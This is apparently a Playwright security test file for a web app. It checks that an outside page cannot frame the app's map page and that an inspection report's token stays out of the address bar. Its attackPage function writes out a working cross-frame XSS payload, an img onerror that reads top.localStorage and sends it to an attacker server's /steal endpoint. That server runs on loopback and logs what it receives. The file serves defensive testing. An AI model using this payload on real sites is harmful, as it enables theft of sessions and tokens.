/**
 * Pages of the app's origin and outside pages: an outside page shown in the web page route
 * frames the app's hosted map page and posts it marker HTML that would read the session and
 * rename the app. It gets nowhere: the map page refuses to be framed there, and where a server
 * forgets to say so, the page obeys only the web app and draws markers without running them.
 * And the inspection report (with the token in its address) shows, without the token reaching
 * the app's address or history.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';

import { check, signIn, stays, until, type Journey } from '../harness';

/** The outside page: frames `target` and keeps posting it markers whose HTML runs a script. */
function attackPage(target: string, attacker: string): string {
  const steal =
    `top.document.title='pwned';` +
    `new Image().src='${attacker}/steal?t='+encodeURIComponent(JSON.stringify(top.localStorage))`;
  const marker = {
    id: 'x',
    lng: 121.4737,
    lat: 31.2304,
    html: `<img src="data:," onerror="${steal}">`,
  };
  const message = JSON.stringify(JSON.stringify({ type: 'markers', markers: [marker] }));
  return `<!doctype html><html><head><meta charset="utf-8"><title>外部页面</title></head><body>
<p>外部页面</p>
<iframe id="map" src="${target}" style="width:300px;height:300px"></iframe>
<script>
  var frame = document.getElementById('map');
  setInterval(function () { frame.contentWindow.postMessage(${message}, '*'); }, 200);
</script>
</body></html>`;
}

type Attacker = { origin: string; stolen: string[]; close(): Promise<void> };

/** An outside site on another loopback port. */
async function startAttacker(target: string): Promise<Attacker> {
  const stolen: string[] = [];
  let origin = '';
  const server: Server = createServer((req, res) => {
    if (req.url?.startsWith('/steal')) {
      stolen.push(req.url);
      res.end();
      return;
    }
    res.setHeader('content-type', 'text/html; charset=utf-8');
    res.end(attackPage(target, origin));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    stolen,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

async function openInWebview(page: Page, uri: string) {
  await page.evaluate(
    (params) =>
      (
        window as unknown as { __appNavigation: { navigate(n: string, p: object): void } }
      ).__appNavigation.navigate('App', { screen: 'Webview', params }),
    { uri, title: '外部页面' },
  );
  await page.getByRole('heading', { name: '外部页面', exact: true }).waitFor();
}

/** Whether any frame of the page has drawn a map. */
async function mapDrawn(page: Page): Promise<boolean> {
  for (const f of page.frames()) {
    if (f === page.mainFrame()) continue;
    const n = await f
      .locator('.leaflet-container')
      .count()
      .catch(() => 0);
    if (n > 0) return true;
  }
  return false;
}

function attackJourney(name: string, serverForgetsHeader: boolean): Journey {
  return {
    name,
    async run({ page, baseUrl, screenshot }) {
      const target = `${baseUrl}/m/map.v1.0.2.html`;
      const attacker = await startAttacker(target);
      try {
        if (serverForgetsHeader) {
          // A deployment whose server sends no frame policy: the page itself must hold.
          await page.context().route(/\/m\/map\.v1\.0\.2\.html/, async (route) => {
            const answer = await route.fetch();
            const headers = { ...answer.headers() };
            delete headers['content-security-policy'];
            await route.fulfill({ response: answer, headers });
          });
        }
        await signIn(page, baseUrl);
        const title = await page.title();
        await openInWebview(page, `${attacker.origin}/attack.html`);
        const outer = page.frames().find((f) => f.url().startsWith(attacker.origin));
        check(outer, 'the outside page in the web page route');
        await outer.waitForLoadState('load');

        if (serverForgetsHeader) {
          const map = await until('the map page to load in the outside page', () =>
            page.frames().some((f) => f.url().startsWith(target)),
          ).then(() => page.frames().find((f) => f.url().startsWith(target))!);
          await map.waitForFunction(() => !!document.querySelector('.leaflet-container'));
          await stays(
            'the map page to ignore the outside page’s markers',
            async () => (await map.locator('.leaflet-marker-icon').count()) === 0,
            3000,
          );
        } else {
          await stays(
            'the map page never to load below the outside page',
            async () => !(await mapDrawn(page)),
            3000,
          );
        }
        await screenshot(`framing-${serverForgetsHeader ? 'no-header' : 'refused'}`);
        check(
          attacker.stolen.length === 0,
          `nothing sent to the outside site (${attacker.stolen})`,
        );
        check((await page.title()) === title, `the app's title unchanged (${await page.title()})`);
      } finally {
        await attacker.close();
      }
    },
  };
}

const report: Journey = {
  name: 'framing: the inspection report shows, its token never in the address or history',
  async run({ page, baseUrl, screenshot }) {
    await signIn(page, baseUrl);
    const before = await page.evaluate(() => history.length);
    await page.getByText('验房报告', { exact: true }).first().click();
    await page.getByRole('heading', { name: '验房报告', exact: true }).waitFor();
    const frame = await until('the report in a frame', () =>
      page.frames().some((f) => f.url().includes('/inspect-uat/index.html')),
    ).then(() => page.frames().find((f) => f.url().includes('/inspect-uat/index.html'))!);
    await frame.getByText('水电').waitFor();
    await frame.getByText('服务单 SO-5012').waitFor();
    await screenshot('framing-inspection-report');

    const { address, entries } = await page.evaluate(() => ({
      address: location.href,
      entries: history.length,
    }));
    check(!address.includes('token') && !address.includes('webview'), `no report in ${address}`);
    check(entries > before, 'the report has an entry of its own in the history');

    // A reload goes back to the screen that opened the report.
    await page.reload();
    await page.getByRole('tab', { name: /首页/, selected: true }).waitFor();
    check(!page.url().includes('token'), `no token after the reload (${page.url()})`);
  },
};

export default [
  attackJourney(
    'framing: an outside page cannot frame the app’s map page to reach the session',
    false,
  ),
  attackJourney(
    'framing: the map page obeys only the app where a server sends no frame policy',
    true,
  ),
  report,
];
